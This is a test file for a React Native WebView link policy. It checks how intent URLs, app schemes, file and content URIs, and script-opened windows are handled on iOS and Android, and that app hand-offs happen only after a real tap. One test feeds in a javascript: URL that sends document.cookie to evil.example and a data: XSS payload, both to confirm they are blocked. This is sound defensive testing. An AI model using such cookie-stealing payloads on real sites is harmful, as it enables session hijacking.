// The link policy through the full-screen page's real view adapter, over the events
// react-native-webview really sends (fixtures in src/testing/web_view_events.ts).
import { act, fireEvent, screen } from '@testing-library/react-native';
import { ScrollView } from 'react-native';

import { noteUserActivation } from './hand_off';
import { decideNavigation } from './link_policy';
import type { AdvancedWebViewProps } from '../platform/web_view.types';
import {
  flush,
  HOME,
  nativeEvent,
  PAGE,
  renderView as renderAnyView,
  scroll,
  scrollInPage,
  tap,
  touchAt,
} from '../testing/advanced_view_harness';
import { fakeConsole, fakePlatform, fakeUrlOpener } from '../testing/fakes';
import { nativeCommands, resetNativeWebView } from '../testing/mock_native_web_view';
import {
  eventPlatforms,
  loadEndEvent,
  openWindowEvent,
  shouldStartLoadEvent,
  type EventPlatform,
} from '../testing/web_view_events';

jest.unmock('../platform/web_view');
jest.mock('react-native-webview', () => require('../testing/mock_native_web_view').module);

const mockCommands = nativeCommands;

// The user's taps reach the hand-off gate as they do in the app.
const renderView = (overrides: Partial<AdvancedWebViewProps> = {}) =>
  renderAnyView({ onUserActivation: noteUserActivation, ...overrides });

beforeEach(resetNativeWebView);

describe('links as each platform delivers them', () => {
  type Opener = 'opens' | 'fails';
  interface Row {
    name: string;
    url: string;
    canOpen?: boolean;
    open?: Opener;
    subFrame?: boolean;
    /** Addresses the view loads, in order: at once, or later as the page's own navigation. */
    loads: (platform: EventPlatform) => string[];
    opened: (platform: EventPlatform) => string[];
    /** The one app each open was kept to, where it matters. */
    openedIn?: (platform: EventPlatform) => (string | undefined)[];
  }
  const FALLBACK = 'https://site.example/scanner';
  const INTENT = `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`;
  const always = (list: string[]) => () => list;
  const rows: Row[] = [
    {
      name: 'a page of the site',
      url: `${HOME}live`,
      loads: always([`${HOME}live`]),
      opened: always([]),
    },
    {
      name: 'a blob the page built',
      url: `blob:${HOME}5c1d`,
      loads: always([`blob:${HOME}5c1d`]),
      opened: always([]),
    },
    {
      name: 'an app scheme nobody takes',
      url: 'myapp://open',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: always(['myapp://open']),
    },
    {
      name: 'an undeclared scheme an app takes',
      url: 'tg://resolve?domain=korvani',
      canOpen: false,
      loads: always([]),
      opened: always(['tg://resolve?domain=korvani']),
    },
    {
      name: 'an intent whose app is missing, with a web fallback',
      url: INTENT,
      canOpen: false,
      open: 'fails',
      // iOS knows no intents: the address goes to the phone as it is, and nothing loads.
      loads: (platform) => (platform === 'ios' ? [] : [FALLBACK]),
      opened: (platform) => (platform === 'ios' ? [INTENT] : ['zxing://scan/']),
      openedIn: (platform) => (platform === 'ios' ? [undefined] : ['com.example.scanner']),
    },
    ...['content://com.android.contacts/contacts/1', 'file:///data/user/0/app/files/x'].map(
      (url): Row => ({
        name: `the phone's own ${url.split(':')[0]}`,
        url,
        loads: always([]),
        opened: always([]),
      }),
    ),
    {
      name: "an intent aimed at another app's content",
      url: 'intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end',
      loads: always([]),
      // iOS knows no intents and hands the address on as written; Android opens nothing.
      opened: (platform) =>
        platform === 'ios'
          ? ['intent://com.other.provider/secret#Intent;scheme=content;package=com.other;end']
          : [],
    },
    {
      name: 'an intent whose fallback no browser can load',
      url: 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
      canOpen: false,
      open: 'fails',
      loads: always([]),
      opened: (platform) =>
        platform === 'ios'
          ? [
              'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=https%3A%2F%2F;end',
            ]
          : ['zxing://scan/', 'market://details?id=com.example.scanner'],
    },
  ];

  async function follow(platform: EventPlatform, row: Row) {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    if (row.canOpen !== undefined) fakeUrlOpener.canOpenOp.resolvesWith(row.canOpen);
    if (row.open === 'fails') fakeUrlOpener.openOp.rejectsWith(new Error('no app for it'));
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    // The view shows a page of the site, and the user taps the link on it: the touch reaches JS
    // before the view asks.
    act(() => native().onNavigationStateChange(loadEndEvent(platform, PAGE, HOME)));
    tap();
    const offer = (url: string) =>
      native().onShouldStartLoadWithRequest(
        shouldStartLoadEvent(platform, PAGE, url, { subFrame: row.subFrame }),
      ) as boolean;

    const loads: string[] = [];
    if (offer(row.url)) loads.push(row.url);
    await flush();
    for (const [script] of mockCommands.injectJavaScript.mock.calls) {
      const target = JSON.parse(/^window\.location\.assign\((.*)\);true;$/.exec(script)![1]!);
      // The view offers a navigation of the page like a tapped link.
      if (offer(target)) loads.push(target);
    }
    await flush();
    return loads;
  }

  const table = eventPlatforms.flatMap((platform) => rows.map((row) => ({ platform, ...row })));

  it.each(table)('$platform, $name', async ({ platform, ...row }) => {
    const loads = await follow(platform, row);
    expect(loads).toEqual(row.loads(platform));
    expect(fakeUrlOpener.opened).toEqual(row.opened(platform));
    if (row.openedIn) {
      const kept = fakeUrlOpener.openOp.calls.map(([, options]) => options.packageName);
      expect(kept).toEqual(row.openedIn(platform));
    }
    // Whatever the phone answered, nothing the view cannot show ever reaches it.
    for (const url of loads) expect(url).toMatch(/^(https?|blob|data|about):/);
  });

  it.each([
    { name: 'an embedded player', url: 'https://www.youtube.com/embed/x1', loadsIt: true },
    { name: 'an app scheme', url: 'myapp://open', loadsIt: false },
    { name: 'a phone number', url: 'tel:+351210000000', loadsIt: false },
  ])(
    'iOS, a frame inside the page asking for $name: loads in it: $loadsIt, opens nothing',
    async ({ url, loadsIt }) => {
      const loads = await follow('ios', {
        name: '',
        url,
        subFrame: true,
        loads: always([]),
        opened: always([]),
      });
      expect(loads).toEqual(loadsIt ? [url] : []);
      expect(fakeUrlOpener.canOpenOp.calls).toEqual([]);
      expect(fakeUrlOpener.openOp.calls).toEqual([]);
    },
  );
});

describe('windows a script opens, to what only runs in the page', () => {
  it.each(
    eventPlatforms.flatMap((platform) =>
      [
        'javascript:fetch("https://evil.example/?c="+document.cookie)',
        'JavaScript:alert(1)',
        'data:text/html,<script>alert(document.domain)</script>',
        'about:blank',
      ].map((target) => ({ platform, target })),
    ),
  )('$platform: a window to $target loads nothing', async ({ platform, target }) => {
    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
    await flush();
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('Android: hand-offs only right after a tap', () => {
  const MARKET = 'market://details?id=com.example.casino';
  const offerFromPage = (native: () => { onShouldStartLoadWithRequest(event: object): unknown }) =>
    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('android', PAGE, MARKET));

  it('opens what the page asks for right after a tap on it', async () => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    tap();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.opened).toEqual([MARKET]);
  });

  it.each([
    ['no touch at all', () => {}],
    ['a pull, which the system ends in a cancel', scroll],
    ['a scroll inside the page', scrollInPage],
    ['a finger that moved 11 dp before it lifted', () => tap(11)],
    [
      'only a finger down',
      () => fireEvent(screen.UNSAFE_getByType(ScrollView), 'touchStart', touchAt(1, 1)),
    ],
  ])('after %s opens nothing, keeps the page and reports it once', async (_name, gesture) => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    gesture();
    expect(offerFromPage(native)).toBe(false);
    await flush();
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
    expect(fakeConsole.errors.map(({ context }) => context)).toEqual([MARKET]);
  });

  it('opens nothing when the tap was more than 5 s before', async () => {
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    const tappedAt = performance.now();
    const clock = jest.spyOn(performance, 'now').mockReturnValue(tappedAt);
    tap();
    clock.mockReturnValue(tappedAt + 5_001);
    try {
      expect(offerFromPage(native)).toBe(false);
      await flush();
    } finally {
      jest.restoreAllMocks();
    }
    expect(fakeUrlOpener.openOp.calls).toEqual([]);
  });
});

describe('iOS: hand-offs from a page of another origin only right after a tap', () => {
  const APP = 'myapp://open?id=1';
  const showOtherOrigin = (native: () => Record<string, (event: object) => unknown>) =>
    act(() =>
      native().onNavigationStateChange!(loadEndEvent('ios', PAGE, 'https://casino.example/')),
    );

  it.each([
    ['no touch at all', () => {}, []],
    ['a finger that moved 11 dp before it lifted', () => tap(11), []],
    ['a tap', () => tap(), [APP]],
  ])('after %s opens %j', async (_case, gesture, opened) => {
    fakePlatform.runAs('ios');
    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
    showOtherOrigin(native);
    gesture();
    expect(native().onShouldStartLoadWithRequest(shouldStartLoadEvent('ios', PAGE, APP))).toBe(
      false,
    );
    await flush();
    expect(fakeUrlOpener.opened).toEqual(opened);
  });
});
